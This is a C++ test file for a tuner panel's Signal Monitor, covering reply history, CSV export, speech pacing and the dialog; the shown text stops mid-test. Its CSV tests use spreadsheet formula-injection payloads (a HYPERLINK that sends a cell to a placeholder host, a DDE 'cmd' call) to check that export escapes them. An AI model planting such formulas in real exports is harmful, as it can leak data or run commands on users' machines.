// The Signal Monitor: the history it shows (what a reply keeps, how long, in how much), its
// CSV text, when it speaks, and the window on a line: what it asks and when, what it shows
// and saves from the replies, silence, a lost line, the keyboard.
#include "foreign_text.h"
#include "kernel.h"
#include "native_window.h"
#include "panel/signal_monitor_dlg.h"
#include "protocol/reply_parser.h"
#include "protocol/signal_csv.h"
#include "protocol/signal_history.h"
#include "res/resource.h"
#include "resources.h"
#include "support/operator_input.h"
#include "support/panel_on_simulator.h"

#include <QApplication>
#include <QComboBox>
#include <QLabel>
#include <QWidget>
#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <cerrno>
#include <chrono>
#include <cstdlib>
#include <ctime>
#include <fstream>
#include <sstream>
#include <string>
#include <utility>
#include <vector>

namespace {

using namespace std::chrono_literals;

// ---- The history ----------------------------------------------------------------------

int Record(CSignalHistory& history, const std::string& reply, std::int64_t timeMs)
{
    // The history takes both the parsed reply and its raw text with the time. The tests compare
    // its result with a tuner index counted from 0, or with -1 when the reply was not taken.
    return history.Record(ParseReply(reply), reply, timeMs);
}

// The four values each sample is checked on. The label is a C string, compared against the
// sample's std::string.
struct Expected {
    int level, kHz, mode;
    const char* label;
};

// Checks each field on its own, so a failure names the field that differs; `where` tags the
// message with the reply or the step.
void ExpectSample(const SignalSample& s, const Expected& e, const std::string& where)
{
    EXPECT_EQ(s.level, e.level) << where;
    EXPECT_EQ(s.frequencyKHz, e.kHz) << where;
    EXPECT_EQ(s.mode, e.mode) << where;
    EXPECT_EQ(s.label, e.label) << where;
}

// In each reply the first field is the tuner counted from 1, so "2,…" lands on index 1 and "0,…"
// is no tuner. The second field is the command and the third is a status, where any value other
// than 0 makes an error reply. The test checks Tuner 1's latest state after every step, including
// steps that went to Tuner 2.
TEST(SignalHistory, KeepsSignalRepliesWithTheModeAndLabelOfTheLastServiceReply)
{
    // The history's marker values for a level and a frequency that are not known yet. Latest
    // reports them before any reply.
    constexpr int N = CSignalHistory::kNoLevel;
    constexpr int F = CSignalHistory::kNoFrequency;
    struct Step {
        const char* reply;
        int tuner; // -1: not kept
        Expected tuner1;
    };
    // In "1,15,0,2,227360,3" the level is 3 and the frequency is 227360 kHz. The fourth field of a
    // Get Signal reply never sets the mode, so the first sample keeps -1 even though that field is
    // 2. Only a Get Service ("…,4,…") or standby ("…,20,…") reply changes the mode.
    const Step steps[] = {
        {"1,15,0,2,225648,6\r", 0, {6, 225648, -1, ""}},
        {"2,15,0,1,95000,4\r", 1, {6, 225648, -1, ""}},
        {"1,4,0,1,0,0,0,BLUE COAST FM\r", 0, {6, 225648, 1, "BLUE COAST FM"}},
        {"1,15,0,2,227360,3\r", 0, {3, 227360, 1, "BLUE COAST FM"}},
        {"1,4,0,2\r", 0, {3, 227360, 2, ""}},             // no label: the service has none
        {"1,20,0,4\r", -1, {3, 227360, 4, ""}},           // standby: the mode, no sample
        {"1,15,0,2,227360,12\r", 0, {12, 227360, 4, ""}}, // kept as given
        {"1,15,7\r", -1, {12, 227360, 4, ""}},            // an error reply tells nothing
        {"0,15,0,2,1,1\r", -1, {12, 227360, 4, ""}},      // not a tuner
        {"1,1,0,DAB 5.3.1\r", -1, {12, 227360, 4, ""}},   // another command
        {"1,15,0,2,95000\r", -1, {12, 227360, 4, ""}},    // a level missing
        {"1,25,0,1,1,0,0,0\r", -1, {12, 227360, 4, ""}},  // settings
        {"1,4,0,1,0,0,0,\"Quoted\" Radio\r", 0, {12, 227360, 1, "\"Quoted\" Radio"}},
    };
    CSignalHistory history;
    std::vector<int> told;
    // onSample hears every reply that was taken, Get Service replies included, not just the ones
    // that became samples. That is why expectedTold collects every step whose tuner is 0 or more.
    history.onSample = [&](int t) { told.push_back(t); };
    ExpectSample(history.Latest(0), {N, F, -1, ""}, "before any reply");
    // Before any reply the time is 0 as well.
    EXPECT_EQ(history.Latest(0).timeMs, 0);
    // Each step adds 1000 ms, so step k lands at the start plus k × 1000. The second sample comes
    // from the fourth step, at +4000, and Tuner 2's only sample comes from the second step, at
    // +2000.
    std::int64_t now = 1'700'000'000'000;
    std::vector<int> expectedTold;
    for (const Step& step : steps) {
        now += 1000;
        EXPECT_EQ(Record(history, step.reply, now), step.tuner) << step.reply;
        if (step.tuner >= 0) expectedTold.push_back(step.tuner);
        ExpectSample(history.Latest(0), step.tuner1, step.reply);
    }
    EXPECT_EQ(told, expectedTold);
    // Only Get Signal replies are samples; a Get Service reply gives those after it their
    // mode and label.
    ASSERT_EQ(history.Count(0), 3u);
    // Three of Tuner 1's replies and one of Tuner 2's are Get Signal replies.
    ASSERT_EQ(history.Count(1), 1u);
    ExpectSample(history.At(0, 0), {6, 225648, -1, ""}, "first sample");
    ExpectSample(history.At(0, 1), {3, 227360, 1, "BLUE COAST FM"}, "second sample");
    // This sample carries mode 4 from the standby reply before it, with the empty label that the
    // label-less service reply left.
    ExpectSample(history.At(0, 2), {12, 227360, 4, ""}, "after standby");
    EXPECT_EQ(history.At(0, 1).timeMs, 1'700'000'004'000);
    ExpectSample(history.At(1, 0), {4, 95000, -1, ""}, "tuner 2");
    EXPECT_EQ(history.At(1, 0).timeMs, 1'700'000'002'000);
}

// A Get Radio Text reply ("…,8,…") sets the tuner's radio text. With no text field it clears it,
// while error and non-tuner replies change nothing. Each sample copies the radio text that is
// current when it is recorded, and Tuner 2's text is kept apart from Tuner 1's.
TEST(SignalHistory, SamplesCarryTheTextOfTheLastRadioTextReply)
{
    const struct Step {
        const char* reply;
        int tuner; // -1: not taken
        const char* label;
        const char* radioText; // Tuner 1's after the reply
    } steps[] = {
        {"1,8,0,Now: Jazz, live\r", 0, "", "Now: Jazz, live"},
        {"1,4,0,1,0,0,0,BLUE COAST FM\r", 0, "BLUE COAST FM", "Now: Jazz, live"},
        {"1,15,0,2,225648,6\r", 0, "BLUE COAST FM", "Now: Jazz, live"},
        {"2,8,0,Tuner two\r", 1, "BLUE COAST FM", "Now: Jazz, live"},
        {"1,8,5\r", -1, "BLUE COAST FM", "Now: Jazz, live"},             // an error reply tells nothing
        {"0,8,0,Not a tuner\r", -1, "BLUE COAST FM", "Now: Jazz, live"}, // not a tuner
        {"1,8,0\r", 0, "BLUE COAST FM", ""},                             // the tuner has none now
        {"1,15,0,2,225648,7\r", 0, "BLUE COAST FM", ""},
    };
    CSignalHistory history;
    std::int64_t now = 1'700'000'000'000;
    for (const Step& step : steps) {
        // The time moves on by 1000 ms inside the call, once per step.
        EXPECT_EQ(Record(history, step.reply, now += 1000), step.tuner) << step.reply;
        EXPECT_EQ(history.Latest(0).label, step.label) << step.reply;
        EXPECT_EQ(history.Latest(0).radioText, step.radioText) << step.reply;
    }
    EXPECT_EQ(history.Latest(1).radioText, "Tuner two");
    // The two samples come from the two Get Signal replies: level 6 while the text was set, and
    // level 7 after it was cleared.
    ASSERT_EQ(history.Count(0), 2u);
    EXPECT_EQ(history.At(0, 0).radioText, "Now: Jazz, live");
    EXPECT_EQ(history.At(0, 1).radioText, "");
    EXPECT_EQ(history.At(0, 1).label, "BLUE COAST FM");
}

TEST(SignalHistory, StaysWithinADayAndItsSizeWithTimesInOrder)
{
    CSignalHistory history;
    const std::int64_t start = 1'700'000'000'000;
    // Twice the day's worth at the fastest pace: the ring keeps its capacity, the newest.
    const std::size_t total = CSignalHistory::kCapacity + 1000;
    // The levels cycle through 0 to 8 (i % 9), so every reply is a valid sample. The replies are
    // 100 ms apart.
    for (std::size_t i = 0; i < total; ++i)
        Record(history, "1,15,0,2,225648," + std::to_string(i % 9) + "\r",
               start + static_cast<std::int64_t>(i) * 100);
    ASSERT_EQ(history.Count(0), CSignalHistory::kCapacity);
    // The oldest 1000 samples, at i = 0 to 999, were pushed out, so the first one kept is i =
    // 1000, at start + 100000.
    EXPECT_EQ(history.At(0, 0).timeMs, start + 1000 * 100);
    EXPECT_EQ(history.At(0, history.Count(0) - 1).timeMs, start + static_cast<std::int64_t>(total - 1) * 100);

    // A clock that steps back: the sample keeps the time order.
    const std::int64_t last = history.Latest(0).timeMs;
    // A reply stamped 60 s before the newest sample is recorded with the newest sample's time, so
    // the times never go backwards.
    Record(history, "1,15,0,2,225648,5\r", last - 60000);
    EXPECT_EQ(history.Latest(0).timeMs, last);

    // Older than a day goes.
    const std::int64_t later = last + CSignalHistory::kKeepMs + 1;
    // Every earlier sample is now kKeepMs + 1 ms older than this one, one past what is kept, so
    // only this sample stays.
    Record(history, "1,15,0,2,225648,7\r", later);
    ASSERT_EQ(history.Count(0), 1u);
    EXPECT_EQ(history.At(0, 0).level, 7);

    // Forty days on, times and lookups still come out right.
    const std::int64_t weeksLater = later + 40LL * 24 * 3600 * 1000;
    // Forty days is 3,456,000,000 ms, which is beyond the 2,147,483,647 that a signed 32-bit count
    // can hold.
    Record(history, "2,15,0,1,95000,3\r", weeksLater - 500);
    Record(history, "2,15,0,1,95000,4\r", weeksLater);
    ASSERT_EQ(history.Count(1), 2u);
    EXPECT_EQ(history.At(1, 0).timeMs, weeksLater - 500);
    EXPECT_EQ(history.At(1, 1).timeMs, weeksLater);
    // FirstAtOrAfter gives the index of the first sample whose time is at or after the given one.
    // 499 ms before the newest, that is index 1; past the newest, it is Count, 2.
    EXPECT_EQ(history.FirstAtOrAfter(1, weeksLater - 499), 1u);
    EXPECT_EQ(history.FirstAtOrAfter(1, weeksLater + 1), 2u);
    // Recording Tuner 2's sample expired Tuner 1's old one as well, so expiry works on every
    // tuner.
    EXPECT_EQ(history.Count(0), 0u) << "Tuner 1's day-old sample went when the times were moved";
    EXPECT_EQ(history.Latest(0).level, 7) << "the tuner's state stays";
}

// A Get Service reply with a new label comes every 10 s, each followed by a Get Signal reply at
// the same time. Each sample must keep the label it had when it was taken.
TEST(SignalHistory, ADifferentLabelEveryReplyForDaysKeepsTheDaysLabels)
{
    CSignalHistory history;
    std::int64_t now = 1'700'000'000'000;
    const int total = 70000; // more labels than a sample can number, one every 10 s
    for (int i = 0; i < total; ++i) {
        Record(history, "1,4,0,1,0,0,0,Label " + std::to_string(i) + "\r", now += 10000);
        Record(history, "1,15,0,1,95000,5\r", now);
    }
    const std::size_t kept = history.Count(0);
    // A sample exactly kKeepMs older than the newest still stays, as the earlier test shows with
    // kKeepMs + 1. At one sample every 10 s that keeps kKeepMs / 10000 + 1 samples.
    EXPECT_EQ(kept, static_cast<std::size_t>(CSignalHistory::kKeepMs / 10000) + 1);
    EXPECT_EQ(history.Latest(0).label, "Label 69999");
    for (std::size_t i = 0; i < kept; i += 997)
        EXPECT_EQ(history.At(0, i).label, "Label " + std::to_string(total - kept + i)) << "sample " << i;
}

// ---- CSV --------------------------------------------------------------------------------

class LocalZone {
public:
    // Sets TZ and calls tzset so the C library's local-time conversion uses the given zone. The
    // destructor puts the earlier value back.
    explicit LocalZone(const char* zone)
    {
        // The comma operator keeps the old value and records that there was one, so the destructor
        // can tell "unset" from "empty".
        if (const char* old = std::getenv("TZ")) m_old = old, m_had = true;
        ::setenv("TZ", zone, 1);
        ::tzset();
    }
    ~LocalZone()
    {
        // If TZ was not set before, it is removed again rather than left set to the zone.
        m_had ? ::setenv("TZ", m_old.c_str(), 1) : ::unsetenv("TZ");
        ::tzset();
    }

private:
    std::string m_old;
    bool m_had = false;
};

// These are POSIX TZ strings, whose offset sign is the reverse of the ISO one: "EST5" gives -05:00
// and "IST-5:30" gives +05:30. The CET rule string falls in its summer period, so the offset is
// +02:00. The milliseconds always have three digits, so 5 ms prints as .005.
TEST(SignalCsv, TimesAreLocalIso8601WithOffsetAndMilliseconds)
{
    struct Case {
        const char* zone;
        std::int64_t ms;
        const char* text;
    };
    const Case cases[] = {
        {"UTC0", 1'700'000'000'123, "2023-11-14T22:13:20.123+00:00"},
        {"EST5", 1'700'000'000'005, "2023-11-14T17:13:20.005-05:00"},
        {"IST-5:30", 1'700'000'000'999, "2023-11-15T03:43:20.999+05:30"},
        {"CET-1CEST,M3.5.0,M10.5.0/3", 1'690'000'000'000, "2023-07-22T06:26:40.000+02:00"},
        {"UTC0", 0, "1970-01-01T00:00:00.000+00:00"},
    };
    for (const Case& c : cases) {
        // One zone per iteration; the destructor restores TZ before the next case.
        LocalZone zone(c.zone);
        EXPECT_EQ(LocalIsoTime(c.ms), c.text) << c.zone;
    }
}

// A field is put in quotes when it holds a quote, comma, CR or LF, or starts or ends with a space,
// and quotes inside it are doubled. A field that starts with =, +, -, @, a tab or CR gets an
// apostrophe in front. When quotes are needed too, the apostrophe goes inside them. Only the first
// character counts, so "a=b" is left as it is.
TEST(SignalCsv, FieldsAreQuotedAsRfc4180AsksAndNeverStartAFormula)
{
    const std::pair<const char*, const char*> cases[] = {
        {"BLUE COAST FM", "BLUE COAST FM"},
        {"", ""},
        {"Say \"Hi\"", "\"Say \"\"Hi\"\"\""},
        {"a,b", "\"a,b\""},
        {"line\r\nbreak", "\"line\r\nbreak\""},
        {" padded ", "\" padded \""},
        {"Caf\xc3\xa9", "Caf\xc3\xa9"},
        // What a spreadsheet would run as a formula gets a quote ahead of it, inside the field.
        {"=HYPERLINK(\"http://example.invalid/\"&A1)", "\"'=HYPERLINK(\"\"http://example.invalid/\"\"&A1)\""},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(1+1)", "'@SUM(1+1)"},
        {"\tTabbed", "'\tTabbed"},
        {"\rCR", "\"'\rCR\""},
        {"a=b", "a=b"},
        // Bytes that are no UTF-8 are read as Windows-1252: the file stays UTF-8.
        {"Caf\xe9", "Caf\xc3\xa9"},
    };
    // Structured bindings split each pair into the input and the expected field.
    for (const auto& [text, field] : cases) EXPECT_EQ(CsvField(text), field) << text;

    // UTC0 makes every expected time end in +00:00.
    LocalZone zone("UTC0");
    CSignalHistory history;
    // The label with quotes, and mode 2, which the CSV writes as FM, go on to Tuner 1's later
    // samples.
    Record(history, "1,4,0,2,0,0,0,Say \"Hi\"\r", 1'700'000'000'000);
    // Radio text that starts with "=" gets the apostrophe and quotes, the same as a label would.
    Record(history, "1,8,0,=Now: \"A\", B\r", 1'700'000'000'000);
    // Tuner 2 has had no Get Service reply, so its row leaves the mode and label empty.
    Record(history, "2,15,0,1,95000,4\r", 1'700'000'000'000);
    // Line events produce rows that hold only the time and the event.
    history.RecordLineEvent(LineEvent::Lost, 1'700'000'000'100);
    history.RecordLineEvent(LineEvent::Back, 1'700'000'000'250);
    Record(history, "1,15,0,2,95100,5\r", 1'700'000'000'250);
    Record(history, "1,15,0,2,95100,12\r", 1'700'000'000'300);
    // A level of -3 still makes a row, with the level left empty.
    Record(history, "2,15,0,1,95000,-3\r", 1'700'000'000'300);
    std::vector<std::string> lines;
    // The callback gets each line, header first, and the expected lines carry no line ends. At the
    // same time, 250 ms, the sample row comes before the "back" row even though the event was
    // recorded first.
    ForEachSignalCsvLine(history, [&](const std::string& line) { lines.push_back(line); });
    // One row per Get Signal reply, levels outside 0-8 left out, the radio text through the same
    // guard as the label; the line's events between.
    const std::vector<std::string> expected = {
        "time,tuner,level,frequency_khz,mode,label,radio_text,event",
        "2023-11-14T22:13:20.000+00:00,2,4,95000,,,,",
        "2023-11-14T22:13:20.100+00:00,,,,,,,lost",
        "2023-11-14T22:13:20.250+00:00,1,5,95100,FM,\"Say \"\"Hi\"\"\",\"'=Now: \"\"A\"\", B\",",
        "2023-11-14T22:13:20.250+00:00,,,,,,,back",
        "2023-11-14T22:13:20.300+00:00,1,,95100,FM,\"Say \"\"Hi\"\"\",\"'=Now: \"\"A\"\", B\",",
        "2023-11-14T22:13:20.300+00:00,2,,95000,,,,",
    };
    EXPECT_EQ(lines, expected);
}

// ---- Announcements ----------------------------------------------------------------------

TEST(AnnouncePacer, SpeaksAtMostOncePerFiveSecondsAndLosesNoChange)
{
    struct Step {
        std::int64_t ms;
        int changed; // tuner index, or -1
        int due;     // what Due answers at that time
    };
    // A worked trace: Tuner 1's change at 1000 is spoken at once. The changes at 2000 (Tuner 1)
    // and 5999 (Tuner 2) wait until 6000, five seconds after the last speech, when Tuner 1 goes
    // first. Tuner 2 follows at 11000. After the quiet gap, a change at 30000 is due at once.
    const Step steps[] = {
        {1000, -1, -1},                  // nothing changed
        {1000, 0, 0},                    // the first change is spoken at once
        {2000, 0, -1},   {5999, 1, -1},  // both wait for the period
        {6000, -1, 0},                   // Tuner 1's latest first
        {7000, -1, -1},  {11000, -1, 1}, // then Tuner 2's, a period later
        {30000, -1, -1}, {30000, 1, 1},  // after a quiet time, at once again
    };
    // Changed marks a tuner. Due(ms) answers the tuner to speak at that time, or -1.
    CAnnouncePacer pacer;
    for (const Step& s : steps) {
        // Within a step the change is marked before Due is asked, so a change can be due at the
        // same time it is made.
        if (s.changed >= 0) pacer.Changed(s.changed);
        EXPECT_EQ(pacer.Due(s.ms), s.due) << "at " << s.ms << " ms";
    }
}

// ---- The window on a line ---------------------------------------------------------------

std::string TextOf(CWnd* dialog, int id)
{
    // A missing control is recorded as a failure without stopping the test, and its text comes
    // back empty.
    CString text;
    if (CWnd* control = dialog->GetDlgItem(id))
        control->GetWindowText(text);
    else
        ADD_FAILURE() << "no control " << id;
    return text.str();
}

// line is declared before h, so the pseudo-terminal is built before the harness starts on it and
// is destroyed after the harness.
class MonitorOnALine : public testing::Test {
protected:
    void SetUp() override
    {
        // The panel opens the peer's slave side, and the title must show it connected before any
        // test goes on.
        h.StartOn(line.slavePath());
        ASSERT_EQ(h.Title(), kConnectedOnCom1);
    }

    CSignalMonitorDlg& Open()
    {
        h.Command(ID_TUNER_SIGNAL_MONITOR);
        // The command creates the monitor, and the panel's signalMonitor holds it.
        return *h.panel->signalMonitor;
    }
    CSignalMonitorDlg& Monitor() { return *h.panel->signalMonitor; }
    std::string Text(int id) { return TextOf(&Monitor(), id); }
    // Pumps the event loop until the control shows the text or the time runs out, 3000 ms by
    // default.
    bool Shows(int id, const std::string& text, int timeoutMs = 3000)
    {
        return h.PumpUntil([&] { return Text(id) == text; }, timeoutMs);
    }
    // Builds the click notification a button sends: the control id in the low word and BN_CLICKED
    // in the high word.
    void Press(int id) { Monitor().OnCommand(static_cast<WPARAM>(id) | (BN_CLICKED << 16), 0); }
    // What the monitor sends while the event loop runs (its timer needs it), up to `count` bytes.
    std::string Sent(size_t count, int timeoutMs)
    {
        std::string got;
        // Each pump reads for 1 ms and adds what came, until count bytes are in or the time is up.
        h.PumpUntil([&] { return (got += line.ReadFor(1)).size() >= count; }, timeoutMs);
        return got;
    }

    PtyPeer line;
    PanelHarness h;
};

TEST_F(MonitorOnALine, TheMenuItemEndsTheTunerMenuAfterASeparatorAndNothingElseMoves)
{
    const MenuTemplate* menu = FindMenuTemplate(IDR_MENU);
    ASSERT_NE(menu, nullptr);
    std::vector<std::string> tuner;
    bool inTuner = false;
    for (int i = 0; i < menu->itemCount; ++i) {
        const MenuTemplateItem& item = menu->items[i];
        // Every top-level item resets inTuner, so only the items under "&Tuner" are collected. A
        // null text is a separator, written as "-".
        if (item.depth == 0)
            inTuner = std::string(item.text) == "&Tuner";
        else if (inTuner)
            tuner.push_back(item.text ? std::string(item.text) + " " + std::to_string(item.command) : "-");
    }
    const std::vector<std::string> expected = {
        "&Information 32774",     "-", "&Download Project <-- 32778", "&Upload Project --> 32783",
        "&Erase Project 32785",   "-", "&Factory Default 32777",      "-",
        "&Module Messages 32786", "-", "&Signal Monitor 32787"};
    EXPECT_EQ(tuner, expected);
}

TEST_F(MonitorOnALine, OpensModelessAsksBothTunersAndComesToTheFrontOnASecondUse)
{
    CSignalMonitorDlg& monitor = Open();
    ASSERT_TRUE(monitor.IsWindow());
    CString caption;
    monitor.GetWindowText(caption);
    EXPECT_EQ(caption.str(), "Signal Monitor");
    EXPECT_FALSE(monitor.widget()->isModal());
    EXPECT_TRUE(h.op.prompts.empty()) << "nothing modal came with it";
    EXPECT_EQ(monitor.IntervalMs(), 1000);
    // The first round asks all three questions of both tuners: 6 + 6 bytes for signal, 5 + 5 for
    // service and 5 + 5 for radio text, 32 in all.
    EXPECT_EQ(line.ReadUntil(32, 2000), "*1,15\r*2,15\r*1,4\r*2,4\r*1,8\r*2,8\r");

    // The panel works while it is open.
    h.Command(IDC_REFRESH_SERVICES, BN_CLICKED);
    // The panel's own refresh still goes out while the monitor is open.
    EXPECT_EQ(line.ReadUntil(5, 500), "*0,6\r");

    QWidget* window = monitor.widget();
    h.Command(ID_TUNER_SIGNAL_MONITOR);
    // A second use creates no new monitor: the pointer and the widget stay the same.
    EXPECT_EQ(h.panel->signalMonitor.get(), &monitor);
    EXPECT_EQ(monitor.widget(), window) << "the same window, brought to the front";
    EXPECT_TRUE(window->isVisible());
    // 300 ms with nothing sent shows that no new round of questions was started.
    EXPECT_EQ(line.ReadFor(300), "") << "a second use asks nothing of its own";
}

TEST_F(MonitorOnALine, RepliesShowInTheAccessibleValuesAndInTheCsvRowForRow)
{
    Open();
    // Drains the opening 32 bytes of questions, so that the line carries only what the test
    // writes.
    line.ReadUntil(32, 2000);
    EXPECT_EQ(Text(IDC_MON_LEVEL_1), "Tuner 1 signal level not known yet");
    line.Write("*1,4,0,1,0,0,0,BLUE COAST FM\r*1,8,0,Now: Jazz, live\r*1,15,0,2,225648,6\r"
               "*2,4,0,2,0,0,1,MEADOW FM\r");
    ASSERT_TRUE(Shows(IDC_MON_LEVEL_1, "Tuner 1 signal level 6 of 8, 225.648 MHz, DAB+, BLUE COAST FM"));
    EXPECT_EQ(Text(IDC_MON_FREQUENCY_1), "225.648 MHz");
    EXPECT_EQ(Text(IDC_MON_MODE_1), "DAB+");
    EXPECT_EQ(Text(IDC_MON_LABEL_1), "BLUE COAST FM");
    EXPECT_EQ(Text(IDC_MON_RADIO_TEXT_1), "Now: Jazz, live");
    EXPECT_EQ(Text(IDC_MON_RADIO_TEXT_2), "");
    // With a mode and label but no Get Signal reply yet, the level is "not known yet" while the
    // mode and label still show.
    EXPECT_EQ(Text(IDC_MON_LEVEL_2), "Tuner 2 signal level not known yet, FM, MEADOW FM");

    // Even i goes to Tuner 1 and odd i to Tuner 2. The frequency is 95000 + i × 100 kHz, shown as
    // MHz; for i = 3 that is 95300 kHz, "95.300 MHz". The formula holds for i below 10.
    const int levels[] = {5, 7, 2, 8, 0, 3};
    for (int i = 0; i < 6; ++i) {
        const int tuner = i % 2 + 1;
        // The fourth field here is 1, yet Tuner 1 keeps showing DAB+ from its Get Service reply,
        // because a Get Signal reply does not set the mode.
        line.Write(FormatString("*%d,15,0,1,%d,%d\r", tuner, 95000 + i * 100, levels[i]).str());
        const std::string expected =
            tuner == 1 ? FormatString("Tuner 1 signal level %d of 8, %d.%03d MHz, DAB+, BLUE COAST FM",
                                      levels[i], 95 + i / 10, i * 100 % 1000)
                             .str()
                       : FormatString("Tuner 2 signal level %d of 8, %d.%03d MHz, FM, MEADOW FM", levels[i],
                                      95 + i / 10, i * 100 % 1000)
                             .str();
        ASSERT_TRUE(Shows(tuner == 1 ? IDC_MON_LEVEL_1 : IDC_MON_LEVEL_2, expected)) << "reply " << i;
    }
    // Tuner 2's levels 7, 8, 3 over the window; Tuner 1's 6, 5, 2, 0.
    EXPECT_EQ(Text(IDC_MON_PLOT_2),
              "Tuner 2 signal level over the last 10 minutes: minimum 3, mean 6.0, maximum 8");
    // Tuner 1's mean is (6 + 5 + 2 + 0) / 4 = 3.25, shown as 3.3. Tuner 2's is (7 + 8 + 3) / 3 =
    // 6.0.
    EXPECT_EQ(Text(IDC_MON_PLOT_1),
              "Tuner 1 signal level over the last 10 minutes: minimum 0, mean 3.3, maximum 6");

    const std::string path = h.home.path() + "/signal.csv";
    // Queues the answer that the file dialog will give when Save is pressed.
    h.op.ChooseFile(path);
    Press(IDC_MON_SAVE_CSV);
    const std::string csv = ReadWholeFile(path);
    std::vector<std::string> rows;
    std::istringstream in(csv);
    for (std::string row; std::getline(in, row);) {
        // getline stops at LF, so a CR LF line ends in CR here. An empty line fails too.
        ASSERT_FALSE(row.empty() || row.back() != '\r') << "every line ends in CR LF: " << row;
        row.pop_back();
        rows.push_back(row);
    }
    // One row per Get Signal reply, with the last Get Service reply's mode and label and the last
    // Get Radio Text reply's text.
    ASSERT_EQ(rows.size(), 8u) << csv;
    EXPECT_EQ(rows[0], "time,tuner,level,frequency_khz,mode,label,radio_text,event");
    const std::vector<std::string> fields = {"1,6,225648,DAB+,BLUE COAST FM,\"Now: Jazz, live\",",
                                             "1,5,95000,DAB+,BLUE COAST FM,\"Now: Jazz, live\",",
                                             "2,7,95100,FM,MEADOW FM,,",
                                             "1,2,95200,DAB+,BLUE COAST FM,\"Now: Jazz, live\",",
                                             "2,8,95300,FM,MEADOW FM,,",
                                             "1,0,95400,DAB+,BLUE COAST FM,\"Now: Jazz, live\",",
                                             "2,3,95500,FM,MEADOW FM,,"};
    // Local time in ISO 8601 with milliseconds and the zone's offset, then the row's fields.
    const std::string shape = "dddd-dd-ddTdd:dd:dd.ddd+dd:dd,";
    // Matches the row's start against shape, where 'd' is any digit and '+' is either sign. It
    // returns the time without its comma, or an empty string if the start does not fit.
    auto timeOf = [&](const std::string& row) -> std::string {
        if (row.size() < shape.size()) return {};
        for (size_t k = 0; k < shape.size(); ++k) {
            const char c = row[k], want = shape[k];
            const bool fits = want == 'd'   ? std::isdigit(static_cast<unsigned char>(c)) != 0
                              : want == '+' ? (c == '+' || c == '-')
                                            : c == want;
            if (!fits) return {};
        }
        return row.substr(0, shape.size() - 1);
    };
    std::string previous;
    for (size_t i = 0; i < fields.size(); ++i) {
        const std::string row = rows[i + 1];
        const std::string time = timeOf(row);
        ASSERT_FALSE(time.empty()) << row;
        EXPECT_EQ(row.substr(shape.size()), fields[i]) << "row " << i + 1;
        // One zone, one offset: the text orders as the times do.
        EXPECT_LE(previous, time) << "row " << i + 1;
        previous = time;
    }
    // 23 characters cover the date, the time and the milliseconds, leaving out the offset.
    const std::string last = rows.back().substr(0, 23);
    // The last row is Tuner 2's level-3 sample, and Latest(1) is Tuner 2's latest state.
    EXPECT_EQ(LocalIsoTime(h.panel->signalHistory.Latest(1).timeMs).substr(0, 23), last);
}

// The CSV's rows without their times, header left out.
std::vector<std::string> CsvRowsAfterTheTime(const std::string& csv)
{
    // Each row keeps its text from the first comma on, comma included. A row with no comma becomes
    // empty, since min gives its size.
    std::vector<std::string> rows;
    std::istringstream in(csv);
    std::string row;
    std::getline(in, row);
    while (std::getline(in, row)) {
        if (!row.empty() && row.back() == '\r') row.pop_back();
        rows.push_back(row.substr(std::min(row.find(','), row.size())));
    }
    return rows;
}

TEST_F(MonitorOnALine, ALevelOutsideZeroToEightIsNoSample)
{
    Open();
    // Level 6 and 4 are in range. 12 and -1 are not, and are left out of the plot and the
    // statistics, so the minimum is 4, the mean (6 + 4) / 2 = 5.0 and the maximum 6.
    line.Write("*1,4,0,1,0,0,0,X\r*1,15,0,2,225648,6\r*1,15,0,2,225648,12\r*1,15,0,2,225648,-1\r"
               "*1,15,0,2,225648,4\r");
    EXPECT_TRUE(Shows(IDC_MON_PLOT_1,
                      "Tuner 1 signal level over the last 10 minutes: minimum 4, mean 5.0, maximum 6"));
    EXPECT_EQ(Text(IDC_MON_STATS_1), "Last 10 minutes:  min 4   mean 5.0   max 6");
    line.Write("*1,15,0,2,225648,9\r");
    // Level 9 makes the level "not known yet" and leaves out "of 8", while the frequency, mode and
    // label from earlier replies still show.
    EXPECT_TRUE(Shows(IDC_MON_LEVEL_1, "Tuner 1 signal level not known yet, 225.648 MHz, DAB+, X"));

    const std::string path = h.home.path() + "/levels.csv";
    h.op.ChooseFile(path);
    Press(IDC_MON_SAVE_CSV);
    // One row per Get Signal reply, five in all, with the level left empty for 12, -1 and 9. The
    // Get Service reply makes no row.
    EXPECT_EQ(CsvRowsAfterTheTime(ReadWholeFile(path)),
              (std::vector<std::string>{",1,6,225648,DAB+,X,,", ",1,,225648,DAB+,X,,", ",1,,225648,DAB+,X,,",
                                        ",1,4,225648,DAB+,X,,", ",1,,225648,DAB+,X,,"}));
}

// A CSV that cannot be made: the box names the file and the system's reason.
TEST_F(MonitorOnALine, ACsvThatCannotBeWrittenIsNamedWithTheReason)
{
    Open();
    // A plain file standing where a folder should be gives ENOTDIR when a path goes through it.
    const std::string notAFolder = h.home.path() + "/plain-file";
    std::ofstream(notAFolder) << "x";
    const struct {
        std::string path;
        int error;
    } cases[] = {
        {h.home.path() + "/no-such-folder/signal.csv", ENOENT},
        {notAFolder + "/signal.csv", ENOTDIR},
    };
    for (const auto& c : cases) {
        // Clearing the prompts lets each case count only its own message box.
        h.op.prompts.clear();
        h.op.ChooseFile(c.path);
        // Queues OK for the message box that reports the failure.
        h.op.Answer(IDOK);
        Press(IDC_MON_SAVE_CSV);
        ASSERT_EQ(h.op.MessageTexts().size(), 1u) << c.path;
        EXPECT_EQ(h.op.MessageTexts()[0],
                  "Failed to create the CSV file\n\n" + c.path + ": " + SystemErrorText(c.error));
    }
}

TEST_F(MonitorOnALine, AForeignLabelAndRadioTextShowAsPlainTextThatKeepsTheProgramsInOrder)
{
    Open();
    // Markup, a right-to-left override and a tab, as a module could send them.
    const std::string label = "<b>Radio</b> \xE2\x80\xAE"
                              "99.1\tFM";
    const std::string radioText = "<img src=\"x.png\"> \xE2\x80\xAE"
                                  "Now\tplaying";
    // The label and the radio text go to Tuner 1 ahead of a Get Signal reply, so the level line
    // shows the label too.
    line.Write("*1,4,0,1,0,0,0," + label + "\r*1,8,0," + radioText + "\r*1,15,0,2,225648,5\r");
    for (const auto& [id, text] : {std::pair{IDC_MON_LABEL_1, label}, {IDC_MON_RADIO_TEXT_1, radioText}}) {
        // ForeignText is the form shown on screen. It must differ from the raw text, otherwise the
        // check would not tell the two apart.
        const std::string shown = ForeignText(text);
        ASSERT_NE(shown, text);
        ASSERT_TRUE(Shows(id, shown)) << id;
